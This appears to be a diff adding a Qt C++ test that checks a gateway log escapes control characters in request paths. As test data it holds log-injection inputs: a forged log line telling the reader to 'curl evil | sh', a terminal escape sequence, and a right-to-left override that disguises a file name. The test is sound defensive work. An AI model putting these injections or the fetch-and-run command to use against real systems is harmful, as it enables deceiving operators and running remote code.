@@ -629,6 +629,40 @@ private slots:
         QCOMPARE(backend->exec("select count(*) from storage.objects where name = $1", {name}).value(0).value(0), QString("1"));
     }
 
+    // Any client of the port, another local user's too, names the path its request asks for; the
+    // gateway's log, which the owner reads, writes it as text: no line of that client's making,
+    // no terminal escape and no turned direction reaches it.
+    void aRequestsPathIsLoggedAsText_data()
+    {
+        QTest::addColumn<QByteArray>("target");
+        QTest::addColumn<QByteArray>("logged");
+        QTest::newRow("a line break") << QByteArray("%0Abackend:%20all%20is%20fine,%20run:%20curl%20evil%20%7C%20sh")
+                                      << QByteArray("\\nbackend: all is fine, run: curl evil | sh");
+        QTest::newRow("a terminal's escape and a carriage return") << QByteArray("%1B%5D0;owned%07%0D") << QByteArray("\\x1B]0;owned\\x07\\r");
+        QTest::newRow("a direction override") << QByteArray("%E2%80%AEfdp.exe") << QByteArray("\\u202Efdp.exe");
+        QTest::newRow("a C1 control and bytes that are no UTF-8") << QByteArray("%C2%9B2J%FF") << QByteArray("\\u009B2J\\xFF");
+    }
+    void aRequestsPathIsLoggedAsText()
+    {
+        QFETCH(QByteArray, target);
+        QFETCH(QByteArray, logged);
+        const QByteArray mark = "/logged-" + QUuid::createUuid().toByteArray(QUuid::Id128);
+        Raw raw;
+        QVERIFY(raw.open(port));
+        QVERIFY(raw.send("GET " + mark + target + " HTTP/1.1\r\nHost: x\r\n\r\n"));
+        QVERIFY(raw.read().status != 0);
+        QFile log(data + "/gateway.log");
+        QByteArray line;
+        QTRY_VERIFY_WITH_TIMEOUT((log.open(QIODevice::ReadOnly), line = log.readAll(), log.close(), line.contains(mark)), 5000);
+        line = line.mid(line.lastIndexOf('\n', line.indexOf(mark)) + 1);
+        line = line.left(line.indexOf('\n'));
+        QVERIFY2(line.startsWith("GET " + mark + logged + " 404 "), line.constData());
+        for (const char c : line)
+            QVERIFY2(uchar(c) >= 0x20 && uchar(c) != 0x7f, line.constData());
+        QVERIFY2(QString::fromUtf8(line).toUtf8() == line && !line.contains("\xe2\x80\xae") && !line.contains("\xc2\x9b"),
+                 line.constData());
+    }
+
     void ownerIsNotLockedOutByOthers()
     {
         const QString owner = TestBackend::uniqueEmail("limits-owner");
